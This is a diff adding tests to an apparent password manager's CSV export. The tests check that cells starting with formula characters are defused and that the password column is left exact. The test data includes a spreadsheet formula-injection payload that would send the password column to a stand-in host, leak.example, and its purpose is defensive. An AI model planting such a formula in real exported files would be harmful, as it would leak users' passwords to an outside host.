@@ -32,6 +32,27 @@ describe('the CSV export', () => {
     expect(await exportCsv([login({ name: 'N', url: 'u', email: 'e', password })])).toBe(`${HEADER}\r\nN,u,e,${written},\r\n`);
   });
 
+  // A spreadsheet runs such a cell; in the name column it could send column D, the password, away.
+  const LEAK = '=HYPERLINK("http://leak.example/?"&D2,"Open")';
+  it.each([
+    ['"="', LEAK, `"'=HYPERLINK(""http://leak.example/?""&D2,""Open"")"`, `"=HYPERLINK(""http://leak.example/?""&D2,""Open"")"`],
+    ['"+"', '+1+1', "'+1+1", '+1+1'],
+    ['"-"', '-2+3', "'-2+3", '-2+3'],
+    ['"@"', '@SUM(A1)', "'@SUM(A1)", '@SUM(A1)'],
+    ['a tab', '\t=1+1', "'\t=1+1", '\t=1+1'],
+    ['a carriage return', '\r=1+1', `"'\r=1+1"`, '"\r=1+1"'],
+    ['a formula sign further in, unchanged', 'a=1', 'a=1', 'a=1'],
+  ])('defuses a cell that starts with %s in the name, URL, user name and note; the password stays exact', async (_, text, defused, password) => {
+    const written = await exportCsv([login({ name: text, url: text, email: text, password: text, notes: text })]);
+    expect(written).toBe(`${HEADER}\r\n${defused},${defused},${defused},${password},${defused}\r\n`);
+  });
+
+  it('tells the whole risk before the export', () => {
+    expect(CSV_WARNING.message).toBe(
+      "Anyone who opens this file can read every password in it. Cards and notes are not included. Don't open this file in a spreadsheet app. Import it into the other manager and delete it afterwards.",
+    );
+  });
+
   it('writes only the header for a vault of cards, and leaves cards out beside logins', async () => {
     expect(await exportCsv([])).toBe(`${HEADER}\r\n`);
     expect(await exportCsv([card()])).toBe(`${HEADER}\r\n`);
